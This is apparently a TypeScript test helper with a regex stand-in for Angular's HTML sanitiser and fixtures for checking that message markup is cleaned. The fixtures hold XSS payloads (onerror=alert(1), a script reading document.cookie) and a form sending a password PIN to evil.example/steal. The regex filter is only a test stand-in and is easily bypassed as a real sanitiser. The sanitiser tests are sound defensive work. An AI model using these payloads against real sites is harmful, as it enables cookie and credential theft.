// A stand-in for Angular's HTML sanitiser, which needs a DOM that the Node tests do not have. It treats the
// markup the tests feed it the way Angular does: script and style go with their content, elements Angular does
// not allow (forms and their controls, frames, embedded objects) go and leave their text, event-handler
// attributes go. Media elements stay, as they do in Angular; the app itself removes them.
const DROPPED_WITH_CONTENT = /<(script|style|template)\b[^>]*>[\s\S]*?<\/\1\s*>/gi;
const NOT_ALLOWED = /<\/?(?:form|input|button|select|option|textarea|iframe|frame|object|embed|link|meta|base)\b[^>]*>/gi;
const HANDLER = /\s+on[a-z]+\s*=\s*(?:"[^"]*"|'[^']*'|[^\s>]+)/gi;

export function angularLikeSanitize(html: string): string {
  return html.replace(DROPPED_WITH_CONTENT, '').replace(NOT_ALLOWED, '').replace(HANDLER, '');
}

/** Markup that must never show in a message as it came: a remote picture, a form with a text box, a script. */
export const HOSTILE_MARKUP: ReadonlyArray<readonly [label: string, html: string, shown: string]> = [
  ['a remote picture', 'Refused <img src=http://tracker.example/p.png onerror=alert(1)>by the server', 'Refused by the server'],
  ['a form with a text box', '<form action=http://evil.example/steal>PIN <input name=pin type=password></form>', 'PIN '],
  ['a script', 'Down<script>alert(document.cookie)</script> for now', 'Down for now'],
  ['harmless formatting', 'Line 1<br><b>Line 2</b>', 'Line 1<br><b>Line 2</b>'],
];
